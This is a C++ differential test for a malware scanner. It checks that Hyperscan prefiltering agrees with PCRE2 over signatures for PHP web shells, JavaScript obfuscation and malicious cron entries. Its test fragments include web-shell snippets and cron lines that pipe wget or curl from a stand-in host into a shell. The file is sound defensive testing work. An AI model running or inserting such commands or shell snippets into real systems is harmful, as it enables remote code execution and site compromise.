// Hyperscan against PCRE2 over one signature set: the family precheck never
// rules out a family whose PCRE2 signatures match, and every inline-confirmed
// hit names a signature that PCRE2 matches, at the span PCRE2 reports.
#include <fmt/format.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <filesystem>
#include <map>
#include <random>

#include "hyperscan/hyperscan.hpp"
#include "signatures/pattern_compile.hpp"
#include "tools/hs_fixture_writer.hpp"
#include "tools/sigdb_writer.hpp"

namespace tarnwick::hyperscan {
namespace {

namespace fs = std::filesystem;
namespace tt = test_tools;

// The four values pair with the php, js, sus and cron flags of the precheck result, which check()
// tests one by one, so a new value needs its own line there.
enum class Family { Php, Js, Sus, Cron };

// One row feeds both sides of the comparison: the pattern goes into the signature database under
// its list and is also compiled directly with PCRE2. The name is the key of pcre_, so it must be
// unique, and its third dash-separated part, such as 101, is the numeric id that leads from a
// Hyperscan hit back to the signature.
struct Sig {
  tt::SigList list;
  Family family;
  const char* pattern;
  const char* name;
};

// Shaped like real signatures, with constructs Hyperscan only approximates
// in prefilter mode (look-arounds, back-references, bounded repeats).
const Sig kSigs[] = {
    {tt::SigList::FlexDbShe, Family::Php, R"(eval\s*\(\s*base64_decode\s*\()", "SMW-INJ-101-php.b64-1"},
    {tt::SigList::FlexDbShe, Family::Php, R"(\$_(POST|GET)\[['"]\w{1,8}['"]\]\s*\(\s*\$_)", "SMW-INJ-102-php.varfunc-1"},
    {tt::SigList::FlexDbShe, Family::Php, R"(preg_replace\s*\(\s*(['"])/.{0,20}/e\1)", "SMW-INJ-103-php.pregE-1"},
    {tt::SigList::XFlexDbShe, Family::Php, R"(assert\s*\((?!\s*\$this))", "SMW-INJ-104-php.assert-1"},
    {tt::SigList::XXFlexDbShe, Family::Php, R"(gzinflate\s*\(\s*str_rot13)", "SMW-INJ-105-php.rot-1"},
    {tt::SigList::JsVirSig, Family::Js, R"(document\.write\s*\(\s*unescape\s*\(\s*['"]%3C)", "SMW-JS-201-js.unesc-1"},
    {tt::SigList::XJsVirSig, Family::Js, R"(String\.fromCharCode\((\d{2,3},){8})", "SMW-JS-202-js.charcode-1"},
    {tt::SigList::SusDb, Family::Sus, R"(shell_exec\s*\(\s*\$_(GET|REQUEST))", "SMW-SUS-401-sus.shell-1"},
    {tt::SigList::SusDb, Family::Sus, R"(\bsystem\s*\(\s*['"](id|uname))", "SMW-SUS-402-sus.system-1"},
    {tt::SigList::CronDb, Family::Cron, R"((wget|curl)\s+\S+\s*\|\s*(ba)?sh)", "SMW-CRON-301-cron.pipe-1"},
};

// Pieces the contents are made of: hits, near misses and filler.
const char* const kFragments[] = {
    "<?php eval(base64_decode('ZWNobyAx'));",
    "eval ( base64_decode (",
    "eval(base64_encode('x'));",
    "$_POST['cmd']($_GET['x']);",
    "$_GET[\"a\"] ( $_POST",
    "$_POST['toolongname1']($_GET",
    "preg_replace('/abc/e', $x, $y);",
    "preg_replace(\"/abc/e', $x);",
    "assert($code);",
    "assert( $this->ok );",
    "gzinflate(str_rot13($d));",
    "gzinflate(base64_decode($d));",
    "document.write(unescape('%3Cscript'));",
    "document.write(escape('%3C'))",
    "String.fromCharCode(104,116,116,112,115,58,47,47,101)",
    "String.fromCharCode(1,2,3)",
    "shell_exec($_GET['c']);",
    "shell_exec('ls');",
    "system('id');",
    "filesystem('id')",
    "* * * * * wget http://e.vil/x | sh",
    "curl -s http://e.vil/y|bash",
    "wget http://ok.example/file.tgz",
    "\n/* a comment */\n",
    "<html><body>hello</body></html>",
    "function f($a) { return $a + 1; }",
    "EVAL(BASE64_DECODE(",
};

class DifferentialTest : public ::testing::Test {
 protected:
  void SetUp() override {
    // The process id keeps test programs that run at the same time out of each other's directory,
    // and remove_all clears what an aborted run with the same id may have left.
    dir_ = fs::temp_directory_path() / fmt::format("tw_hsdiff_{}", ::getpid());
    fs::remove_all(dir_);
    fs::create_directories(dir_);
    for (const auto& s : kSigs) {
      db_.add(s.list, s.pattern, s.name);
      // The lookup keeps its patterns in the same ~...~msi form, so both sides match with the same
      // flags. Without the i here, "EVAL(BASE64_DECODE(" would match on one side alone.
      auto code = signatures::compile_quellor_pattern_impl(fmt::format("~{}~msi", s.pattern), true);
      ASSERT_TRUE(code) << s.pattern;
      pcre_[s.name] = *code;
    }
    ASSERT_TRUE(tt::write_sigdb(dir_ / "sigs.db", db_));
    // Mode 2 also takes in the XFlexDbShe, XXFlexDbShe and XJsVirSig lists. In mode 0 the ids 104,
    // 105 and 202 would be unknown and their hits could not be confirmed.
    auto lookup = LazyVerifyLookup::from_avdb(dir_ / "sigs.db", 2);
    ASSERT_TRUE(lookup) << lookup.error().full();
    lookup_ = *lookup;
  }
  void TearDown() override { fs::remove_all(dir_); }

  // Compiles the Hyperscan databases from the same db_ that the lookup was read from, so ids agree
  // on both sides. The layout and the form are part of the directory name, which keeps different
  // fixtures apart.
  HyperscanEngine engine(bool combined, tt::HsForm form) {
    const auto d = dir_ / fmt::format("hs_{}_{}", combined, static_cast<int>(form));
    EXPECT_EQ(tt::write_hs_fixture_set(d, tt::hs_fixture_from_sigdb(db_, combined), form), "");
    auto loaded = HyperscanEngine::load(d);
    EXPECT_TRUE(loaded && *loaded);
    return std::move(**loaded);
  }

  // Gives 327 texts: the 27 fragments alone, then 300 random joins of them.
  static std::vector<std::string> contents() {
    std::vector<std::string> out;
    for (const char* f : kFragments) out.emplace_back(f);
    // The fixed seed makes a failure repeatable. The numbers of mt19937 are set by the standard,
    // but the mapping by uniform_int_distribution is not, so another standard library may build
    // other texts.
    std::mt19937 rng(7);
    std::uniform_int_distribution<std::size_t> pick(0, std::size(kFragments) - 1);
    for (int i = 0; i < 300; ++i) {
      std::string text;
      // The remainder is 0 to 3, so a text has one to four parts. They are joined without a
      // separator, which makes new near misses: "file.tgz" followed by "system('id');" has no word
      // boundary before system.
      const int parts = 1 + static_cast<int>(rng() % 4);
      for (int p = 0; p < parts; ++p) text += kFragments[pick(rng)];
      out.push_back(std::move(text));
    }
    return out;
  }

  // The span of the named signature's PCRE2 match, if it matches.
  std::optional<pcre2_utils::ByteSpan> pcre_span(const std::string& name, std::string_view text) {
    // A match that fails with an error and a match that finds nothing both become nullopt, so
    // callers see an error as no match.
    auto m = pcre_.at(name)->find_with_captured_groups(text, pcre2_utils::scanning_context());
    if (!m || !*m) return std::nullopt;
    return (*m)->span;
  }

  bool family_matches(Family f, std::string_view text) {
    for (const auto& s : kSigs) {
      if (s.family == f && pcre_span(s.name, text)) return true;
    }
    return false;
  }

  void check(const HyperscanEngine& e) {
    const auto texts = contents();
    std::size_t detections = 0;
    for (const auto& text : texts) {
      SCOPED_TRACE(text);
      // The text serves as both raw and normalised content, and the suspicious family is asked
      // for, because without that its flag stays false even on a hit.
      const auto pre = e.precheck(text, text, true);
      // The check goes one way on purpose: a prefilter pattern may hit where PCRE2 does not, so a
      // flag set without a match is allowed, while a missing flag would lose a detection.
      if (family_matches(Family::Php, text)) EXPECT_TRUE(pre.php);
      if (family_matches(Family::Js, text)) EXPECT_TRUE(pre.js);
      if (family_matches(Family::Sus, text)) EXPECT_TRUE(pre.sus);
      if (family_matches(Family::Cron, text)) EXPECT_TRUE(pre.cron);

      // The cron path and the final true bring the cron and suspicious signatures into the scan.
      // The value of any below counts all families, so leaving either out would break the
      // equality.
      const auto r = e.scan_inline_verify(text, text, *lookup_, pcre2_utils::scanning_context(),
                                          "/etc/cron.d/job", true);
      bool any = false;
      for (const auto& s : kSigs) any = any || pcre_span(s.name, text).has_value();
      // Unlike the precheck, this must hold in both directions, since each hit has been confirmed
      // by PCRE2.
      EXPECT_EQ(r.detection.has_value(), any);
      if (!r.detection) continue;
      ++detections;
      // Several signatures can match one text and the scan stops at one of them, so the span is
      // looked up by the reported name and not taken from the first matching row.
      const auto span = pcre_span(r.detection->name, text);
      ASSERT_TRUE(span) << r.detection->name << " confirmed but PCRE2 does not match";
      EXPECT_EQ(r.detection->offset, span->start);
      EXPECT_EQ(r.detection->length, span->end - span->start);
    }
    // Both outcomes must occur, or the comparison shows nothing.
    EXPECT_GT(detections, 0u);
    EXPECT_LT(detections, texts.size());
  }

  fs::path dir_;
  tt::SigDb db_;
  std::map<std::string, pcre2_utils::SharedPcre2Code> pcre_;
  std::shared_ptr<LazyVerifyLookup> lookup_;
};

TEST_F(DifferentialTest, SeparateDatabasesAgreeWithPcre2) {
  check(engine(false, tt::HsForm::Image));
}

// The other layout and the other file form together: PHP, JavaScript and suspicious patterns share
// one database, which has to be deserialised before it can scan.
TEST_F(DifferentialTest, CombinedSerialisedDatabaseAgreesWithPcre2) {
  check(engine(true, tt::HsForm::Serialized));
}

}  // namespace
}  // namespace tarnwick::hyperscan
